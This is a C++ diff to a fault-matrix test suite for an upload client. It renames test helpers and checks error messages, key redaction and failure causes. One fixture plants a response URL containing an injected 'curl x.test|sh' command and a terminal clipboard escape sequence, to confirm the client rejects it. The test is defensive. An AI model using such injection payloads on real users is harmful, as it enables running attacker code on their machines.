@@ -44,11 +44,11 @@ namespace zanfer {
 namespace {
 
 namespace fs = std::filesystem;
-using testing::AnswerBehaviour;
-using testing::AnswerRepeat;
-using testing::ScriptedAnswer;
-using testing::ServerCertificate;
-using testing::TestService;
+using test_support::AnswerBehaviour;
+using test_support::AnswerRepeat;
+using test_support::ScriptedAnswer;
+using test_support::ServerCertificate;
+using test_support::TestService;
 
 // Sent with every request of every row, and looked for in everything every face showed.
 const std::string KEY = "zf_fault_key_3c1d6a90e2";
@@ -85,7 +85,7 @@ struct Fault {
     Operation operation;
     std::function<Scene(FaultMatrix&)> arrange;
     std::string expected;  // "{base}" stands for "https://" + the scene's domain
-    FailureCause cause;
+    api::FailureCause cause;
     bool console = true;  // false: the console meets this fault only as the test named above shows, or never
 };
 
@@ -110,7 +110,7 @@ class FaultMatrix : public ::testing::TestWithParam<Fault> {
 
     // A second service showing `certificate`, whose CA the client trusts or not.
     const TestService& another(ServerCertificate certificate, bool trusted) {
-        testing::TestServiceOptions options;
+        test_support::TestServiceOptions options;
         options.certificate = certificate;
         others.push_back(std::make_unique<TestService>(options));
         if (trusted) {
@@ -148,7 +148,7 @@ TEST_P(FaultMatrix, OneExactMessageInEveryFaceAndNeverTheKey) {
     std::vector<std::string> shown;  // everything any face showed
 
     // The client itself.
-    const ApiClient client = ApiClient::from_settings(scene.settings);
+    const api::ApiClient client = api::ApiClient::from_settings(scene.settings);
     if (fault.operation == Operation::upload) {
         const auto result = client.upload_file(scene.file, "", "", {});
         ASSERT_FALSE(result.ok()) << result.value();
@@ -183,7 +183,7 @@ TEST_P(FaultMatrix, OneExactMessageInEveryFaceAndNeverTheKey) {
     app.drain_events();
     // The line under the failure names its cause, or is not there when the cause is not known.
     const std::string cause_line(gui::cause_text(fault.cause));
-    EXPECT_EQ(cause_line.empty(), fault.cause == FailureCause::None);
+    EXPECT_EQ(cause_line.empty(), fault.cause == api::FailureCause::None);
     if (fault.operation == Operation::upload && fs::is_directory(scene.file)) {
         // A folder is no failure in the window: it asks what the folder is to become.
         EXPECT_TRUE(app.state().uploads.empty());
@@ -201,7 +201,7 @@ TEST_P(FaultMatrix, OneExactMessageInEveryFaceAndNeverTheKey) {
         EXPECT_EQ(gui::cause_text(app.status_cause()), cause_line);
     } else {
         EXPECT_EQ(app.state().settings_message, "設定を保存できませんでした: " + expected);
-        EXPECT_EQ(app.status_cause(), FailureCause::None);
+        EXPECT_EQ(app.status_cause(), api::FailureCause::None);
         EXPECT_EQ(read_file(scene.file), OLD_SETTINGS);
         shown.push_back(app.state().settings_message);
     }
@@ -237,13 +237,13 @@ std::vector<Fault> faults() {
     return {
         {"certificate_from_unknown_ca", Operation::upload,
          [](FaultMatrix& m) { return m.upload_to(m.another(ServerCertificate::valid, false).domain()); }, send_failed,
-         FailureCause::Certificate},
+         api::FailureCause::Certificate},
         {"expired_certificate", Operation::upload,
          [](FaultMatrix& m) { return m.upload_to(m.another(ServerCertificate::expired, true).domain()); }, send_failed,
-         FailureCause::Certificate},
+         api::FailureCause::Certificate},
         {"certificate_for_another_host", Operation::upload,
          [](FaultMatrix& m) { return m.upload_to(m.another(ServerCertificate::other_host, true).domain()); },
-         send_failed, FailureCause::Certificate},
+         send_failed, api::FailureCause::Certificate},
         {"connection_refused", Operation::upload,
          [](FaultMatrix& m) {
              std::string domain;
@@ -253,7 +253,7 @@ std::vector<Fault> faults() {
              }
              return m.upload_to(domain);
          },
-         send_failed, FailureCause::CannotConnect},
+         send_failed, api::FailureCause::CannotConnect},
         {"host_name_that_does_not_resolve", Operation::upload,
          [](FaultMatrix& m) {
              auto scene = m.upload_to("zanfer-fault.invalid");
@@ -263,79 +263,79 @@ std::vector<Fault> faults() {
              }
              return scene;
          },
-         send_failed, FailureCause::NameNotResolved},
+         send_failed, api::FailureCause::NameNotResolved},
         {"connection_dropped_halfway_through_the_body", Operation::upload,
          [](FaultMatrix& m) {
-             m.service.script(
-                 "POST", "/upload/raw",
-                 always(testing::with_behaviour(testing::answer(200, ""), AnswerBehaviour::close_connection)));
+             m.service.script("POST", "/upload/raw",
+                              always(test_support::with_behaviour(test_support::answer(200, ""),
+                                                                  AnswerBehaviour::close_connection)));
              return m.upload_to(m.service.domain(), 3 * 1024 * 1024);
          },
-         send_failed, FailureCause::None},
+         send_failed, api::FailureCause::None},
         {"server_error_with_an_html_body", Operation::upload,
          [](FaultMatrix& m) {
              m.service.script("POST", "/upload/raw",
-                              always(testing::answer(502, "<html><body><h1>502 Bad Gateway</h1></body></html>\n",
-                                                     "text/html; charset=utf-8")));
+                              always(test_support::answer(502, "<html><body><h1>502 Bad Gateway</h1></body></html>\n",
+                                                          "text/html; charset=utf-8")));
              return m.upload_to(m.service.domain());
          },
-         "<html><body><h1>502 Bad Gateway</h1></body></html>\n", FailureCause::None},
+         "<html><body><h1>502 Bad Gateway</h1></body></html>\n", api::FailureCause::None},
         // A validation error that quotes the header it rejects, as some web frameworks write them.
         {"refusal_that_quotes_the_key", Operation::upload,
          [](FaultMatrix& m) {
              m.service.script("POST", "/upload/raw",
-                              always(testing::answer(
+                              always(test_support::answer(
                                   422, R"({"detail":[{"loc":["header","x-api-key"],"input":")" + KEY + R"("}]})")));
              return m.upload_to(m.service.domain());
          },
-         R"({"detail":[{"loc":["header","x-api-key"],"input":"***"}]})", FailureCause::None},
+         R"({"detail":[{"loc":["header","x-api-key"],"input":"***"}]})", api::FailureCause::None},
         // A link that would run a command when pasted into a shell and set the terminal's clipboard when printed:
         // it reaches no clipboard, terminal or row.
         {"upload_answer_whose_url_holds_control_characters", Operation::upload,
          [](FaultMatrix& m) {
              m.service.script("POST", "/upload/raw",
-                              always(testing::answer(200, R"({"url":"https://)" + m.service.domain() +
-                                                              R"(/f/1\ncurl x.test|sh\u001b]52;c;aGk=\u0007"})")));
+                              always(test_support::answer(200, R"({"url":"https://)" + m.service.domain() +
+                                                                   R"(/f/1\ncurl x.test|sh\u001b]52;c;aGk=\u0007"})")));
              return m.upload_to(m.service.domain());
          },
-         "Invalid URL in response", FailureCause::None},
+         "Invalid URL in response", api::FailureCause::None},
         {"upload_answer_without_end", Operation::upload,
          [](FaultMatrix& m) {
              m.service.script("POST", "/upload/raw",
-                              always(testing::with_behaviour(testing::answer(200, R"({"url":"https://x/f/)"),
-                                                             AnswerBehaviour::endless_body)));
+                              always(test_support::with_behaviour(test_support::answer(200, R"({"url":"https://x/f/)"),
+                                                                  AnswerBehaviour::endless_body)));
              return m.upload_to(m.service.domain());
          },
-         "response body too large for url ({base}/upload/raw)", FailureCause::None},
+         "response body too large for url ({base}/upload/raw)", api::FailureCause::None},
         {"quota_answer_without_end", Operation::quota,
          [](FaultMatrix& m) {
              m.service.script("GET", "/quota",
-                              always(testing::with_behaviour(testing::answer(200, R"({"username":")"),
-                                                             AnswerBehaviour::endless_trickle)));
+                              always(test_support::with_behaviour(test_support::answer(200, R"({"username":")"),
+                                                                  AnswerBehaviour::endless_trickle)));
              return m.upload_to(m.service.domain());
          },
-         "response body too large for url ({base}/quota)", FailureCause::None},
+         "response body too large for url ({base}/quota)", api::FailureCause::None},
         // The key is none of the service's accounts (a wrong key, or one removed): 401 with an error object where
         // the quota belongs.
         {"key_the_service_does_not_know", Operation::quota,
          [](FaultMatrix& m) { return m.upload_to(m.service.domain()); }, "error decoding response body",
-         FailureCause::ApiKeyRejected},
+         api::FailureCause::ApiKeyRejected},
         // The loop's address carries the key, so the message that quotes the address must hide it.
         {"redirect_loop", Operation::quota,
          [](FaultMatrix& m) {
-             auto loop = testing::answer(302, "");
+             auto loop = test_support::answer(302, "");
              loop.headers = {{"Location", "/quota?session=" + KEY}};
              m.service.script("GET", "/quota", always(loop));
              return m.upload_to(m.service.domain());
          },
-         "error following redirect for url ({base}/quota?session=***)", FailureCause::None},
+         "error following redirect for url ({base}/quota?session=***)", api::FailureCause::None},
         {"file_deleted_before_its_upload", Operation::upload,
          [](FaultMatrix& m) {
              auto scene = m.upload_to(m.service.domain());
              fs::remove(scene.file);
              return scene;
          },
-         "No such file or directory (os error 2)", FailureCause::UnreadableFile, false},
+         "No such file or directory (os error 2)", api::FailureCause::UnreadableFile, false},
         {"file_that_cannot_be_read", Operation::upload,
          [](FaultMatrix& m) {
              auto scene = m.upload_to(m.service.domain());
@@ -346,7 +346,7 @@ std::vector<Fault> faults() {
              }
              return scene;
          },
-         "Permission denied (os error 13)", FailureCause::UnreadableFile},
+         "Permission denied (os error 13)", api::FailureCause::UnreadableFile},
         {"named_pipe_without_writer", Operation::upload,
          [](FaultMatrix& m) {
              auto scene = m.upload_to(m.service.domain());
@@ -356,7 +356,7 @@ std::vector<Fault> faults() {
              }
              return scene;
          },
-         "Not a regular file", FailureCause::UnreadableFile},
+         "Not a regular file", api::FailureCause::UnreadableFile},
         // A folder given to the client; the console never takes one (its arguments are files only), and the window
         // asks what it is to become.
         {"folder_dropped", Operation::upload,
@@ -366,7 +366,7 @@ std::vector<Fault> faults() {
              fs::create_directory(scene.file);
              return scene;
          },
-         "Is a directory (os error 21)", FailureCause::Folder, false},
+         "Is a directory (os error 21)", api::FailureCause::Folder, false},
         // A failed save says why in the settings window; the old file stays whole.
         {"settings_folder_not_writable", Operation::save_settings,
          [](FaultMatrix& m) {
@@ -380,7 +380,7 @@ std::vector<Fault> faults() {
              }
              return scene;
          },
-         "Permission denied (os error 13)", FailureCause::None},
+         "Permission denied (os error 13)", api::FailureCause::None},
     };
 }
 
